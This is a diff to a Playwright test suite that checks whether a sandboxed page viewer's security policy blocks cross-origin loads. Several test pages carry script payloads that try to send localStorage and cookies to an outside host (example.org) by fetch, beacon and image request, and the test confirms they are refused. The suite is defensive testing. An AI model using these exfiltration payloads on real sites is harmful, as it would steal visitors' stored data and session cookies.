@@ -296,12 +296,12 @@ test.describe('what a page can load', () => {
     ],
     [
       'stored data sent by fetch',
-      `<script>fetch("${away}/envoi?d=" + encodeURIComponent(JSON.stringify(localStorage)), { method: "POST", mode: "no-cors", body: "x" }).catch(() => {})</script>`,
+      `<script>fetch("${away}/envoi?d=" + encodeURIComponent(stored()), { method: "POST", mode: "no-cors", body: "x" }).catch(() => {})</script>`,
     ],
     ['stored data sent by beacon', `<script>navigator.sendBeacon("${away}/balise", "x")</script>`],
     [
       'stored data sent as a picture address',
-      `<script>new Image().src = "${away}/pixel.gif?d=" + document.cookie</script>`,
+      `<script>new Image().src = "${away}/pixel.gif?d=" + stored()</script>`,
     ],
   ] as const) {
     test(`${name} from another origin is not loaded, while the page's own picture and scripts are`, async ({
@@ -315,14 +315,17 @@ test.describe('what a page can load', () => {
       });
       await servePages(page, {
         'index.html': html(
-          `<p>page</p><img class="own" src="header.jpg" alt="">${body}<script>document.title = "fini"</script>` +
-            // Asked for after everything above has been, laid out included (fonts come then).
-            '<script>addEventListener("load", () => requestAnimationFrame(() => setTimeout(() => fetch("more.jpg?apres"))))</script>',
+          // The page writes out what its policy refused, as it happens. The test reads the page
+          // itself: the browser does not always tell of requests made by a frame of its own.
+          '<output id="refused"></output><script>const refused = [];' +
+            // What a page would send; its storage and cookies throw in its frame.
+            ' const stored = () => { try { return JSON.stringify(localStorage) + document.cookie } catch { return "rien" } };' +
+            ' document.addEventListener("securitypolicyviolation", (e) => {' +
+            ' refused.push(e.blockedURI); document.getElementById("refused").textContent = JSON.stringify(refused) })</script>' +
+            `<p>page</p><img class="own" src="header.jpg" alt="">${body}<script>document.title = "fini"</script>`,
         ),
       });
-      const after = page.waitForRequest(/more\.jpg\?apres$/);
       await openTrap(page);
-      await after;
       await expect(view(page)).toHaveAttribute('data-state', 'loaded');
       await expect.poll(() => frame(page).locator('title').textContent()).toBe('fini');
       await expect
@@ -332,6 +335,12 @@ test.describe('what a page can load', () => {
             .evaluate((i: HTMLImageElement) => i.naturalWidth),
         )
         .toBeGreaterThan(0);
+      // The policy refused the other origin's file, and nothing of it went out.
+      await expect
+        .poll(
+          async () => JSON.parse((await frame(page).locator('#refused').textContent()) || '[]') as string[],
+        )
+        .toContainEqual(expect.stringMatching(/^https:\/\/example\.org(\/|$)/));
       expect(leaks).toEqual([]);
     });
   }
